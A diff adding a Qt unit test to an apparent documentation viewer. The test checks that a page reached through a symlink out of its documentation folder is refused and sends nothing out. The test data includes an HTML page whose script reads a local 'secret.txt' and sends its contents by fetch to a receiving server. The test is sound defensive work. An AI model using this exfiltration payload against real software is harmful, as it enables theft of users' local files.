@@ -1200,6 +1200,38 @@ private slots:
         QCOMPARE(titleOf(view), QStringLiteral("C"));
     }
 
+    // A page whose file is a link out of its folder: refused as when a page asks for it, and the
+    // folder it leads to is not opened to it.
+    void aChosenLinkOutOfItsFolderIsRefused()
+    {
+        QTemporaryDir root;
+        QVERIFY(QDir(root.path()).mkpath(QStringLiteral("docs"))
+                && QDir(root.path()).mkpath(QStringLiteral("private")));
+        HttpServer receiver;
+        const QByteArray reader = "<!DOCTYPE html><html><head><title>Linked</title></head><body><script>"
+                                  "const request = new XMLHttpRequest();"
+                                  "request.onload = () => fetch('"
+                                  + receiver.address().toUtf8()
+                                  + "/report?' + encodeURIComponent(request.responseText));"
+                                    "request.open('GET', 'secret.txt'); request.send();"
+                                    "</script></body></html>";
+        QVERIFY(!writtenPage(root, QStringLiteral("private/page.html"), reader).isEmpty());
+        QVERIFY(!writtenPage(root, QStringLiteral("private/secret.txt"), "QUORLSECRET7Q3").isEmpty());
+        QVERIFY(QFile::link(root.filePath(QStringLiteral("private/page.html")),
+                            root.filePath(QStringLiteral("docs/page.html"))));
+
+        MessageLog log;
+        QWidget *window
+            = viewerOn(QUrl::fromLocalFile(root.filePath(QStringLiteral("docs/page.html"))).toString(), false);
+        QVERIFY(window);
+        QVERIFY2(log.count(QRegularExpression(QStringLiteral(
+                     "^refused quorl-doc://page[0-9]+/page.html: it leads out of its documentation folder$")))
+                     == 1,
+                 qPrintable(log.messages.join(QLatin1Char('\n'))));
+        QVERIFY(titleOf(viewOf(window)) != QStringLiteral("Linked"));
+        QVERIFY(receiver.requests.isEmpty());
+    }
+
     void aSlowSiteIsLeftToLoad_data()
     {
         QTest::addColumn<int>("answer"); // milliseconds
